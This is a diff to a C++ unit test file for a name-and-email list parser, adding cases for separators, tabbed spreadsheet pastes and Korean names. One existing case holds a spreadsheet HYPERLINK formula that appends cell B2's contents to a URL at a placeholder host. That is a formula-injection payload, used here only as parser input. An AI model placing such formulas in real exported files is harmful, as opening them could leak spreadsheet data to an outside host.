@@ -10,15 +10,17 @@ namespace {
 struct ParseCase : test_support::NamedCase {
     std::string text;
     common::UserList people;
+    user_list::TextSource source = user_list::TextSource::file;
 };
 
 class ParsePeople : public testing::TestWithParam<ParseCase> {};
 
 TEST_P(ParsePeople, GivesOnePersonALine) {
-    EXPECT_EQ(user_list::parse_people(GetParam().text), GetParam().people);
+    EXPECT_EQ(user_list::parse_people(GetParam().text, GetParam().source), GetParam().people);
 }
 
 const common::UserList kim_and_lee{{"Kim", "kim@example.com"}, {"Lee", "lee@example.com"}};
+constexpr auto pasted = user_list::TextSource::paste;
 
 INSTANTIATE_TEST_SUITE_P(
     Texts, ParsePeople,
@@ -45,6 +47,35 @@ INSTANTIATE_TEST_SUITE_P(
         ParseCase{"first_line_decides_the_separator",
                   "Kim,kim@example.com;x\nLee;lee@example.com,x",
                   {{"Kim", "kim@example.com;x"}, {"Lee;lee@example.com", "x"}}},
+        // A first line with both: the one the other lines use, whichever comes first in it.
+        ParseCase{
+            "comma_in_a_name_of_a_semicolon_file",
+            "Kim, Minsu;kim@example.com\nLee;lee@example.com\nPark;park@example.com",
+            {{"Kim, Minsu", "kim@example.com"}, {"Lee", "lee@example.com"}, {"Park", "park@example.com"}}},
+        ParseCase{"semicolon_in_a_name_of_a_comma_file",
+                  "Kim;Minsu,kim@example.com\nLee,lee@example.com",
+                  {{"Kim;Minsu", "kim@example.com"}, {"Lee", "lee@example.com"}}},
+        // Rows gathered from a spreadsheet and a mail: a line without the paste's tab is split by
+        // the separator it has; a file keeps its one separator.
+        ParseCase{"pasted_line_without_the_tab",
+                  "홍길동\thong@example.com\n이영희, "
+                  "lee@example.org\n박철수;park@example.com\n김\t\"k,m\"@example.com",
+                  {{"홍길동", "hong@example.com"},
+                   {"이영희", "lee@example.org"},
+                   {"박철수", "park@example.com"},
+                   {"김", "k,m@example.com"}},
+                  pasted},
+        ParseCase{"file_line_without_the_tab",
+                  "홍길동\thong@example.com\n이영희, lee@example.org",
+                  {{"홍길동", "hong@example.com"}, {"이영희, lee@example.org", ""}}},
+        ParseCase{"pasted_after_a_name_alone",
+                  "홍길동\n이영희,lee@example.org",
+                  {{"홍길동", ""}, {"이영희", "lee@example.org"}},
+                  pasted},
+        ParseCase{"pasted_comma_text_keeps_its_semicolons",
+                  "Kim,kim@example.com\n\"Lee; Y\",lee@example.com\nPark;park@example.com",
+                  {{"Kim", "kim@example.com"}, {"Lee; Y", "lee@example.com"}, {"Park", "park@example.com"}},
+                  pasted},
         ParseCase{"formula_with_a_semicolon_in_a_comma_file",
                   "이름,이메일\n=HYPERLINK(\"http://a.example/?\"&B2;\"x\"),b1@example.com",
                   {{"=HYPERLINK(\"http://a.example/?\"&B2;\"x\")", "b1@example.com"}}},
